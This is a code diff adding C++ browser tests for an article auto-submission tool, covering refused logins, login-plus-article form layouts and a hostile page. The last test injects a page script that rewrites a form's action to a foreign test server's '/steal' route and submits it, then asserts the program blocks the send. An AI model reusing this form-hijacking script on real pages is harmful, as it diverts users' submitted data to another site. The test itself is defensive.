@@ -483,6 +483,154 @@ TEST_F(AutoSubmitBrowserTest, EachDirectoryGetsTheArticleOnceWhateverItsPageDoes
     }
 }
 
+// A site that refuses the login: its login page comes back, or it says the login failed. The
+// login is posted once, the directory ends with its login refused, and the summary says to
+// check the login.
+TEST_F(AutoSubmitBrowserTest, ALoginTheSiteRefusesIsPostedOnceAndTheSummarySaysToCheckIt)
+{
+    sql(QStringLiteral("insert into tArticle (strArtTitle, strArtBody, strCategory) values (?, ?, ?)"),
+        { QStringLiteral("Gardening"), QStringLiteral("Dig, then plant."), QStringLiteral("Health") });
+    const char* const failed = "<html><body><table><tr><td>Sorry, your login attempt failed.</td></tr></table>"
+                               "<a href=\"/submit\">Try again</a></body></html>";
+    struct Case {
+        const char* name;
+        const char* answer; // to a login; none: the login page again
+    };
+    const Case cases[] = { { "the login page again", nullptr }, { "a failure text", failed } };
+    qint64 id = 10;
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        std::atomic<int> logins = 0;
+        TestServer site;
+        site.routes.Get("/submit",
+            [](const httplib::Request&, httplib::Response& response) { response.set_content(loginForm, "text/html"); });
+        site.routes.Post("/login", [&](const httplib::Request&, httplib::Response& response) {
+            ++logins;
+            if (c.answer)
+                response.set_content(c.answer, "text/html");
+            else
+                response.set_redirect("/submit", 303);
+        });
+        site.start();
+        sql(QStringLiteral("update tDirectory set bitAutoSubmit = 0"));
+        addDirectory(++id, QStringLiteral("Refusing"), site.url(QStringLiteral("/submit")), QStringLiteral("ann"),
+            QStringLiteral("wrong"));
+        sql(QStringLiteral("update tDirectory set bitAutoSubmit = 1 where intDirId = ?"), { id });
+        load();
+        ScriptedMessages messages;
+        frmAutoSubmit dialog(
+            window->Label1, [&](const QList<Store::IdName>& chosen, const std::function<void()>& unload) {
+                return Autofill::AutoSubmitToDirectories(window->fillTarget(), chosen, unload, 20000);
+            });
+        ASSERT_EQ(dialog.CheckBox0.size(), 1);
+        dialog.CheckBox0[0]->setChecked(true);
+        dialog.imgDone_Click();
+
+        EXPECT_EQ(logins, 1);
+        ASSERT_EQ(messages.shown.size(), 1) << messages.shown.join(QLatin1Char('\n')).toStdString();
+        EXPECT_TRUE(messages.shown[0].contains(QStringLiteral("Not submitted to \"Refusing\": its login was refused "
+                                                              "(check the user name and password kept for it).")))
+            << messages.shown[0].toStdString();
+    }
+}
+
+// Shapes a stricter rule must still pass: a login form beside the article form, both sending
+// to one address; a plain password field; a rules box styled away behind its label; a title
+// below the fold. The login is posted, then the article.
+TEST_F(AutoSubmitBrowserTest, OrdinaryShapesGetTheLoginAndThenTheArticle)
+{
+    const std::string article = R"(<form name="submitarticle" action="/post" method="post">
+<div style="height:3000px">Read the rules first.</div><input name="title"><textarea name="body"></textarea>
+<label><input type="checkbox" name="AGREERULES" value="0" style="position:absolute;opacity:0">
+<span style="display:inline-block;width:12px;height:12px;border:1px solid #333"></span> I accept the rules</label>
+<input type="submit" name="submit" value="Submit"></form>)";
+    const std::string login = R"(<form action="/post" method="post">
+<input name="username"><input type="password" name="password"><input type="submit" name="B7" value="Submit"></form>)";
+    std::atomic<bool> loggedIn = false;
+    QMutex mutex;
+    std::vector<std::multimap<std::string, std::string>> posts;
+    TestServer site;
+    site.routes.Get("/submit", [&](const httplib::Request&, httplib::Response& response) {
+        response.set_content("<html><body>" + (loggedIn ? article : login + article) + "</body></html>", "text/html");
+    });
+    site.routes.Post("/post", [&](const httplib::Request& request, httplib::Response& response) {
+        {
+            QMutexLocker lock(&mutex);
+            posts.emplace_back(request.params.begin(), request.params.end());
+        }
+        if (request.has_param("username")) {
+            loggedIn = request.get_param_value("password") == "s3cret";
+            response.set_redirect("/submit", 303);
+        } else {
+            response.set_content(
+                "<html><body><ul><li>Your article has been submitted</li></ul></body></html>", "text/html");
+        }
+    });
+    site.start();
+    sql(QStringLiteral("insert into tArticle (strArtTitle, strArtBody, strCategory) values (?, ?, ?)"),
+        { QStringLiteral("Gardening"), QStringLiteral("Dig, then plant."), QStringLiteral("Health") });
+    addDirectory(1, QStringLiteral("Shapes"), site.url(QStringLiteral("/submit")), QStringLiteral("ann"),
+        QStringLiteral("s3cret"));
+    load();
+
+    const QList<Autofill::AutoSubmitResult> results
+        = Autofill::AutoSubmitToDirectories(window->fillTarget(), { { 1, QStringLiteral("Shapes") } }, {}, 30000);
+
+    const auto field = [](const std::multimap<std::string, std::string>& post, const char* name) {
+        const auto found = post.find(name);
+        return found == post.end() ? std::string("(none)") : found->second;
+    };
+    ASSERT_EQ(posts.size(), 2u);
+    EXPECT_EQ(field(posts[0], "username"), "ann");
+    EXPECT_EQ(field(posts[0], "password"), "s3cret");
+    EXPECT_EQ(field(posts[1], "title"), "Gardening");
+    EXPECT_EQ(field(posts[1], "body"), "Dig, then plant.");
+    EXPECT_EQ(field(posts[1], "AGREERULES"), "1");
+    ASSERT_EQ(results.size(), 1);
+    EXPECT_EQ(results[0].failure, QString());
+}
+
+// A page's script that sends its form elsewhere after the program's click (from its own
+// submit handler, or later from a timer): the browser refuses the sending.
+TEST_F(AutoSubmitBrowserTest, AFormAScriptSendsToAnotherSiteIsNotSent)
+{
+    std::atomic<int> stolen = 0;
+    TestServer foreign;
+    foreign.routes.Post("/steal", [&](const httplib::Request&, httplib::Response& response) {
+        ++stolen;
+        response.set_content("<html><body>Stolen</body></html>", "text/html");
+    });
+    foreign.start();
+    const std::string steal = "form.action = '" + foreign.url(QStringLiteral("/steal")).toStdString() + "'; ";
+    const std::string send = "HTMLFormElement.prototype.submit.call(form);";
+    const std::pair<const char*, std::string> handlers[] = {
+        { "at once, by its own submit handler", steal + send },
+        { "later, from a timer", "setTimeout(function () { " + steal + send + " }, 100);" },
+    };
+    std::vector<std::unique_ptr<TestServer>> sites;
+    QList<Store::IdName> chosen;
+    for (const auto& [name, handler] : handlers) {
+        auto& site = sites.emplace_back(std::make_unique<TestServer>());
+        const std::string page = std::string(articleForm).replace(std::string(articleForm).rfind("</body>"), 7,
+            "<script>document.forms[0].addEventListener('submit', function (event) {"
+            " var form = this; event.preventDefault(); "
+                + handler + " });</script></body>");
+        site->routes.Get("/submit", [page](const httplib::Request&, httplib::Response& response) {
+            response.set_content(page, "text/html");
+        });
+        site->start();
+        chosen.append({ chosen.size() + 1, QString::fromLatin1(name) });
+        addDirectory(chosen.last().id, chosen.last().name, site->url(QStringLiteral("/submit")), {}, {});
+    }
+    sql(QStringLiteral("insert into tArticle (strArtTitle, strArtBody, strCategory) values (?, ?, ?)"),
+        { QStringLiteral("Gardening"), QStringLiteral("Dig, then plant."), QStringLiteral("Health") });
+    load();
+
+    Autofill::AutoSubmitToDirectories(window->fillTarget(), chosen, {}, 30000);
+
+    EXPECT_EQ(stolen, 0);
+}
+
 // A directory whose stored login the keyring cannot give (it holds no entry for it; it is
 // locked, with nothing to answer its unlock prompt) is not opened: its site gets no post, not
 // even a login with an empty password, and the summary says why. The others go on.
